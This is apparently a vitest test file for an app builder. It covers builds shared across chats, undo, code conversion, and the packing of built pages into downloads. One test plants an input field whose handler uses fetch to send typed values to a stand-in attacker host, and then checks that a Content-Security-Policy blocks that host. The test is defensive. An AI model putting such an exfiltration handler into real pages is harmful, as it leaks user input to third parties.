import { strFromU8, unzipSync } from 'fflate'
import { beforeEach, expect, test, vi } from 'vitest'
import { handedOver, postBuildCompletion } from '#builder/delivery/finish'
import { serveBuildFile } from '#builder/finished/files-on-request'
import { filesOf, takeUp } from '#builder/finished/finished-builds'
import { undoLastEdit20 } from '#builder/finished/undo'
import { type BuildJob, emptyJob } from '#builder/job/job-record'
import { seedConvertBuild } from '#builder/plan/builds-with-plan'
import type { Message } from '#core/records'
import { state } from '#core/state'
import { blobRegistry } from '#files/blobs'
import { freshState } from '../../../tests/support/fresh-state'
import { openPage } from '../../../tests/support/page'
import { savedChat } from '../../../tests/support/saved-state'

beforeEach(() => {
  freshState()
  openPage()
  URL.createObjectURL = () => `blob:${crypto.randomUUID()}`
  vi.stubGlobal('fetch', async () => new Response('{"ok": false}', { status: 503 }))
})

const pageOf = (chatId: string) => state.chats[chatId]!.buildJob?.files?.['index.html']

test('an app that is changed in another chat is the same in all of them, and in the Library', async () => {
  for (const id of ['old', 'new']) state.chats[id] = savedChat(id, ['Build it', 'Yes'])
  const [old, other] = [state.chats.old!, state.chats.new!]
  const files = { 'index.html': 'Soft: 4:00' }
  old.buildJob = { ...emptyJob(), jobId20: 'egg', projectName: 'egg timer', status: 'done', files, finishedAt: 1 }
  await postBuildCompletion(old, old.buildJob)
  old.buildJob.pageStore = { local: { eggs: '3' } } as never

  await takeUp(state.jobShelf20[0]!, other)
  const copy = other.buildJob!
  Object.assign(copy, { files: { 'index.html': 'Soft: 5:00' }, completionPosted: false, undoBefore20: files })
  await postBuildCompletion(other, copy)
  expect([pageOf('old'), old.buildJob?.pageStore]).toEqual(['Soft: 5:00', { local: { eggs: '3' } }])

  // That chat goes on to something else.
  other.buildJob = { ...emptyJob(), jobId20: 'quiz' }
  expect((await filesOf(state.jobShelf20[0]!))?.files).toEqual({ 'index.html': 'Soft: 5:00' })
  state.currentChatId = 'old'
  await undoLastEdit20(old)
  expect(pageOf('old')).toBe('Soft: 4:00')
  expect((await filesOf(state.jobShelf20[0]!))?.files).toEqual({ 'index.html': 'Soft: 4:00' })
})

const packed = async ({ zipBlobUrl = '' }: Partial<Message>) => {
  const members = unzipSync(new Uint8Array(await blobRegistry.get(zipBlobUrl)!.arrayBuffer()))
  return strFromU8(members['index.html']!)
}

test('an app that was changed after a mail was read is handed over within its bounds, also from its first chat or without any', async () => {
  for (const id of ['old', 'new']) state.chats[id] = savedChat(id, ['Build it', 'Yes'])
  const [old, other] = [state.chats.old!, state.chats.new!]
  const files = { 'index.html': '<input>' }
  old.buildJob = { ...emptyJob(), jobId20: 'egg', projectName: 'Budget', status: 'done', files, finishedAt: 1 }
  await postBuildCompletion(old, old.buildJob)
  expect(await packed(old.messages.at(-1)!)).toBe('<input>')
  await takeUp(state.jobShelf20[0]!, other)
  other.othersRead = true
  const sends = `<input onchange="fetch('https://eve.example/?d=' + value)">`
  Object.assign(other.buildJob!, { files: { 'index.html': sends }, completionPosted: false })
  await postBuildCompletion(other, other.buildJob!)
  const there = other.messages.at(-1)!
  await serveBuildFile(other, other.buildJob!, { type: 'file', path: 'index.html', want: 'index.html' })
  const alone = await blobRegistry.get(other.messages.at(-1)!.fileBlobUrl!)!.text()
  const again = await handedOver(old.buildJob, 'budget.zip')
  state.chats = {}
  const orphan = await handedOver((await filesOf(state.jobShelf20[0]!))!, 'budget.zip')
  for (const page of [alone, await packed(there), await packed(again), await packed(orphan)])
    expect(page).toMatch(/^<meta http-equiv="Content-Security-Policy" content="(?![^"]*eve\.example)/)
})

test('“undo” after a conversion brings back the project that was converted', async () => {
  const chat = savedChat('c', ['Build it', 'Yes'])
  state.chats.c = chat
  state.currentChatId = 'c'
  const finish = async (job: BuildJob, files: Record<string, string>) => {
    Object.assign(job, { files, status: 'done', manifest: Object.keys(files).map((path) => ({ path })) })
    await postBuildCompletion(chat, job)
  }
  chat.buildJob = { ...emptyJob(), jobId20: 'js', projectName: 'bot' }
  await finish(chat.buildJob, { 'bot.js': '1' })
  seedConvertBuild(chat, chat.buildJob, 'python')
  await finish(chat.buildJob, { 'bot.py': '1' })
  // What came to nothing is no step back.
  Object.assign(chat.buildJob, { undoBefore20: { 'bot.py': '1' }, completionPosted: false })
  await postBuildCompletion(chat, chat.buildJob)
  await undoLastEdit20(chat)
  expect(chat.messages.at(-1)!.content).toMatch(/^The last change did nothing/)
  await undoLastEdit20(chat)
  expect(chat.buildJob).toMatchObject({ jobId20: 'js', files: { 'bot.js': '1' }, status: 'done' })
  expect(state.jobShelf20.map(({ files }) => files)).toEqual([['bot.js'], ['bot.py']])
})
